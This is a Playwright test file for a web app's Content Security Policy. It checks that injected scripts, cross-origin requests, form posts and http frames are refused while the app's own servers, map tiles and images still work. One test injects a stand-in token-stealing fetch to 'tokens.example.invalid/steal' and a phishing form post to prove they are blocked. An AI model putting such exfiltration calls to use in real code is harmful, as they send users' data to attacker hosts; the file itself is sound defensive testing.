import { expect, openAsTap, signIn, test } from './fixtures';

type Handle = { __quellmoor: { navigateTo(u: string): Promise<boolean>; switchTab(u: string): Promise<boolean> } };

test.describe('content security policy', () => {
  // The browser writes every script and request it refuses to the console as an error.
  test.use({ expectedConsoleErrors: /Content Security Policy/ });

  test.beforeEach(async ({ page }) => {
    // Every refusal of the run, from the first page on, so the app's own roads can be checked for none.
    await page.addInitScript(() => {
      const w = window as unknown as { refusals: string[] };
      w.refusals = [];
      document.addEventListener('securitypolicyviolation', (e) => w.refusals.push(`${e.violatedDirective} ${e.blockedURI}`));
    });
  });

  const refusals = (page: import('@playwright/test').Page) => page.evaluate(() => (window as unknown as { refusals: string[] }).refusals);

  test('no script of another origin or written into the page runs, and no request or form goes to another origin', async ({ page }) => {
    await signIn(page, 'admin');
    const blocked = await page.evaluate(
      () =>
        new Promise<{ inline: boolean; fetched: string; framed: boolean }>((resolve) => {
          const w = window as unknown as { inlineRan?: boolean };
          const inline = document.createElement('script');
          inline.textContent = 'window.inlineRan = true';
          document.body.appendChild(inline);
          const foreign = document.createElement('script');
          foreign.src = 'https://scripts.example.invalid/x.js';
          document.body.appendChild(foreign);
          const form = document.createElement('form');
          form.action = 'https://phish.example.invalid/login';
          form.method = 'post';
          document.body.appendChild(form);
          form.submit();
          const frame = document.createElement('iframe');
          frame.src = 'http://plain.example.invalid/';
          document.body.appendChild(frame);
          fetch('https://tokens.example.invalid/steal', { method: 'POST', body: 'x' }).then(
            () => resolve({ inline: w.inlineRan === true, fetched: 'sent', framed: true }),
            (error: Error) => setTimeout(() => resolve({ inline: w.inlineRan === true, fetched: error.name, framed: true }), 300),
          );
        }),
    );
    expect(blocked).toMatchObject({ inline: false, fetched: 'TypeError' });
    const refused = await refusals(page);
    for (const directive of ['script-src-elem', 'connect-src https://tokens.example.invalid/steal', 'form-action', 'frame-src http://plain.example.invalid']) {
      expect(refused.some((r) => r.startsWith(directive)), `${directive} in ${refused.join(', ')}`).toBe(true);
    }
  });

  test('the page comes with its policy as a header that forbids framing it, and the web view frames no plain http page', async ({ page }) => {
    const response = await page.goto('/');
    const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    expect(response?.headers()['content-security-policy']).toBe(`${meta}; frame-ancestors 'none'`);
    expect(meta).toMatch(/^default-src 'self'; /);

    await signIn(page, 'admin');
    const framedApp = await page.evaluate(
      () =>
        new Promise<boolean>((resolve) => {
          const frame = document.createElement('iframe');
          frame.src = `${location.origin}/`;
          frame.onload = () => resolve(frame.contentDocument?.querySelector('#app') != null);
          document.body.appendChild(frame);
        }),
    );
    expect(framedApp).toBe(false);

    await page.evaluate((url) => (window as unknown as Handle).__quellmoor.navigateTo(url), `/pages/webView/webView?url=${encodeURIComponent('http://plain.example.invalid/page')}`);
    await expect(page.locator('[data-route="/pages/webView/webView"]')).toBeVisible();
    await expect(page.locator('[data-route="/pages/webView/webView"] iframe')).toHaveCount(0);
  });

  test("the stub's servers, the map tiles, the web view and pictures still work", async ({ page }) => {
    await page.clock.install();
    await signIn(page, 'admin');
    // The home tab's figures came from the servers.
    await page.waitForLoadState('networkidle');

    await page.clock.fastForward(600);
    await openAsTap(page, '/pages/car_query/car-localtion?veh=10101');
    const tile = page.locator('[data-route="/pages/car_query/car-localtion"] img.leaflet-tile-loaded').first();
    await expect(tile).toBeVisible();

    await page.clock.fastForward(600);
    await page.evaluate((url) => (window as unknown as Handle).__quellmoor.navigateTo(url), `/pages/webView/webView?url=${encodeURIComponent(`${new URL(page.url()).origin}/api/main/User/Privacy`)}`);
    await expect(page.frameLocator('iframe').locator('body')).not.toBeEmpty();

    await page.evaluate(() => (window as unknown as Handle).__quellmoor.switchTab('/pages/my/my'));
    const avatar = page.locator('.me__avatar img');
    await expect.poll(() => avatar.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth > 0)).toBe(true);

    expect(await refusals(page)).toEqual([]);
  });
});
